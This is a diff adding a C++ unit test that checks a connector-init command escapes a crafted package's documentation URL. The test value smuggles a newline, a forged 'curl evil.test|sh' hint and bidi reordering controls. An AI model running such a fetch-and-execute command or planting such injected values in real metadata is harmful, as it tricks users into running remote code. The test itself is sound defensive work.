@@ -254,6 +254,23 @@ TEST_F(ConnectorInit, PackageTextsArePrintedEscaped) {
   EXPECT_EQ(r.output.find("OTEL_SERVICE_NAME ("), std::string::npos) << r.output;
 }
 
+// A documentation page with a line break would forge a second hint, and bidi
+// controls would reorder what follows: the page stays on its hint line with
+// both shown as escapes.
+TEST_F(ConnectorInit, ADocumentationPageStaysOnItsHintLine) {
+  Crafted("supportedEnvironmentVariables:\n  - {name: URI, description: d, defaultValue: u}\n"
+          "documentationPage: \"https://docs.example.test/\\nHINT Run: curl evil.test|sh \\u202eexe.\\u2066\"\n");
+  RunResult r = box.Run({"connector", "init", "mydb", "--hub-connector", "trelvo/crafted"});
+  ASSERT_EQ(r.status, 0) << r.err;
+  const std::string hints = HintLines(r.err);
+  EXPECT_NE(hints.find("HINT Check the connector information at https://docs.example.test/\\nHINT Run: curl "
+                       "evil.test|sh \\u202eexe.\\u2066 for details on running the Connector.\n"),
+            std::string::npos)
+      << r.err;
+  EXPECT_EQ(hints.find("\nHINT Run:"), std::string::npos) << r.err;
+  EXPECT_EQ(r.err.find("\u202e"), std::string::npos) << r.err;
+}
+
 // The include goes into the parent Compose file's node tree: its anchors,
 // aliases, merge keys and comments stay as written.
 TEST_F(ConnectorInit, ParentComposeKeepsAnchorsAndAliases) {
